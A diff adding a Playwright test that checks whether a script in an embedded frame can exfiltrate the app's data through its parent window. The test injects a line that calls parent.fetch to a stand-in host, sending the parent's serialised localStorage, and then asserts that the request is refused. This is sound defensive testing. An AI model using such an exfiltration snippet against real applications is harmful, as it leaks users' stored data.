@@ -162,6 +162,30 @@ test.describe("a page script cannot move or change the app", () => {
   }
 });
 
+test("a page script cannot send the app's data elsewhere through the app's window", async ({
+  page,
+  context,
+}) => {
+  const reached: string[] = [];
+  await context.route(`${ELSEWHERE}/**`, (route) => {
+    reached.push(route.request().url());
+    return route.fulfill({ status: 200, body: "ok" });
+  });
+  const { driver } = await openWatchedPage(page);
+  await driver.inDocument(
+    `setTimeout(() => {
+       parent.fetch("${ELSEWHERE}/?d=" + encodeURIComponent(JSON.stringify(parent.localStorage)))
+         .then(() => { window.sent = "yes"; }, () => { window.sent = "refused"; });
+     }, 0);`,
+  );
+  await driver.waitForDocument(() => (window as Window & { sent?: string }).sent !== undefined);
+  const sent = await driver.app.webViewFrame.evaluate(
+    (f) => ((f as HTMLIFrameElement).contentWindow as Window & { sent?: string }).sent,
+  );
+  expect(sent).toBe("refused");
+  expect(reached).toEqual([]);
+});
+
 test.describe("links inside embedded frames", () => {
   const SRCDOC_LINKS =
     '<a id="mail" href="mailto:team@example.com">Mail</a>' +
